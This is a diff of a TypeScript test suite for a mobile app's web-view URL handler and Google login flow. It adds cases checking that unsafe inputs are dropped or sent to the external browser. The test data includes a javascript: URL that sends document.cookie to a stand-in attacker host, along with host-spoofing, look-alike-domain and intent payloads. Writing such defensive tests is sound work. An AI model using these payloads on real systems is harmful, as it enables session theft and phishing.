@@ -21,20 +21,64 @@ beforeEach(() => {
 });
 
 describe('open', () => {
-  it.each([
-    ['/crm.php', `${origin}/crm.php`],
-    ['https://elsewhere.test/page?q=1', 'https://elsewhere.test/page?q=1'],
-    [`${origin}/dashboard.php`, `${origin}/dashboard.php`],
-  ])('loads %s as %s', async (url, expected) => {
+  const big = `${origin}/report.php?q=${'a'.repeat(2 * 1024 * 1024)}`;
+  // What comes from push data, inbox rows, the open-URL stream or a new window: loaded, handed to the browser,
+  // or dropped with one log line.
+  it.each<[string, unknown, string | null, string | null]>([
+    ['a service path', '/crm.php', `${origin}/crm.php`, null],
+    ['a service page', `${origin}/dashboard.php`, `${origin}/dashboard.php`, null],
+    ['a service page in capitals', 'HTTPS://TRAVIK.EXAMPLE/crm.php', `${origin}/crm.php`, null],
+    ['a path that looks like a host', '//evil.example/login.php', `${origin}//evil.example/login.php`, null],
+    ['a path with a backslash', '/\\evil.example/', `${origin}//evil.example/`, null],
+    ['the maker sub-host', 'https://shop.quorvel.example/a', 'https://shop.quorvel.example/a', null],
+    ['a service page on another port', 'https://travik.example:8443/a', 'https://travik.example:8443/a', null],
+    ['a 2 MB service address', big, big, null],
+    ['a foreign page', 'https://evil.example/login.php', null, 'https://evil.example/login.php'],
+    ['own host as user info', `https://travik.example@evil.example/`, null, 'https://travik.example@evil.example/'],
+    ['own host as a prefix', 'https://travik.example.evil.example/', null, 'https://travik.example.evil.example/'],
+    ['own host with a trailing dot', 'https://travik.example./x', null, 'https://travik.example./x'],
+    ['script', "javascript:fetch('https://evil.example/?c='+document.cookie)", null, null],
+    ['script in capitals', 'JAVASCRIPT:alert(1)', null, null],
+    ['script behind a space', ' javascript:alert(1)', null, null],
+    ['script behind a tab', '\tjavascript:alert(1)', null, null],
+    ['script with a tab inside', 'java\tscript:alert(1)', null, null],
+    ['script behind a vertical tab', '\u000bjavascript:alert(1)', null, null],
+    ['a data document', 'data:text/html,<script>alert(1)</script>', null, null],
+    ['a file', 'file:///data/data/com.quorvel.travik/shared_prefs/x.xml', null, null],
+    ['a content address', 'content://com.android.contacts/contacts', null, null],
+    ['an intent', 'intent://x#Intent;scheme=https;S.browser_fallback_url=https%3A%2F%2Fevil.example;end', null, null],
+    ['the app scheme', 'travikapp://auth?code=ATTACKER', null, null],
+    ['a telephone number', 'tel:01012345678', null, null],
+    ['a blank page', 'about:blank', null, null],
+    ['a page address with a newline', `${origin}/a\nb`, null, null],
+    ['a backslash masquerade', 'https://travik.example\\@evil.example/', null, null],
+    ['a percent-encoded host', 'https://travik%2Eexample/', null, null],
+    ['an IDN look-alike', 'https://tr\u0430vik.example/', null, null],
+    ['a relative name', 'crm.php', null, null],
+    ['an empty text', '', null, null],
+    ['a number', 42, null, null],
+    ['an object', { url: '/crm.php' }, null, null],
+    ['nothing', null, null, null],
+  ])('%s', async (_name, url, expectedLoad, expectedLaunch) => {
     TravikWeb.controller = controller;
     await TravikWeb.open(url);
-    expect(loaded()).toEqual([expected]);
+    await flush();
+    expect(loaded()).toEqual(expectedLoad === null ? [] : [expectedLoad]);
+    expect(fakes.launcher.opened).toEqual(expectedLaunch === null ? [] : [{ url: expectedLaunch, mode: 'external' }]);
+    expect(fakes.debug_log.lines).toHaveLength(expectedLoad === null && expectedLaunch === null ? 1 : 0);
   });
 
-  it('never prefixes a string that does not begin with "/"', async () => {
+  it('keeps the navigation rules for own pages: payment pages give the message, the web logout logs out', async () => {
     TravikWeb.controller = controller;
-    await expect(TravikWeb.open('crm.php')).rejects.toThrow();
+    const toasts: string[] = [];
+    TravikWeb.toast = (text) => toasts.push(text);
+    await TravikWeb.open('/payment_plans.php');
+    expect(toasts).toEqual(['포인트 충전은 앱에서 지원하지 않습니다.']);
     expect(loaded()).toEqual([]);
+    await TravikWeb.open('/logout.php');
+    await flush();
+    expect(loaded()).toEqual([`${origin}/app/app_logout.php`]);
+    TravikWeb.toast = () => undefined;
   });
 
   it('drops the URL while no web view exists', async () => {
@@ -149,11 +193,24 @@ describe('googleLogin', () => {
     ['an empty code', 'travikapp://auth?code=', '로그인을 완료하지 못했어요.', []],
     ['an empty callback', '', '로그인을 완료하지 못했어요.', []],
     ['an unparsable callback', 'not a url', null, []],
+    ['a callback of another scheme', 'https://evil.example/?code=ATTACKER', '로그인을 완료하지 못했어요.', []],
     ['a closed session', null, null, []],
   ])('with %s', async (_name, callback, message, loads) => {
     fakes.auth_session.callback = callback;
     await expect(TravikWeb.googleLogin()).resolves.toBe(message);
     expect(loaded()).toEqual(loads);
+  });
+
+  it('runs one session at a time, so one callback cannot sign in twice', async () => {
+    let finish!: () => void;
+    fakes.auth_session.callback = 'travikapp://auth?code=c';
+    fakes.auth_session.recorder.delay('authenticate', new Promise<void>((resolve) => (finish = resolve)));
+    const first = TravikWeb.googleLogin();
+    await expect(TravikWeb.googleLogin()).resolves.toBeNull();
+    finish();
+    await expect(first).resolves.toBeNull();
+    expect(fakes.auth_session.recorder.callsOf('authenticate')).toHaveLength(1);
+    expect(loaded()).toEqual([`${origin}/app/app_enter.php?code=c&next=%2Fdashboard.php`]);
   });
 
   it('gives no message when the hand-off load is refused', async () => {
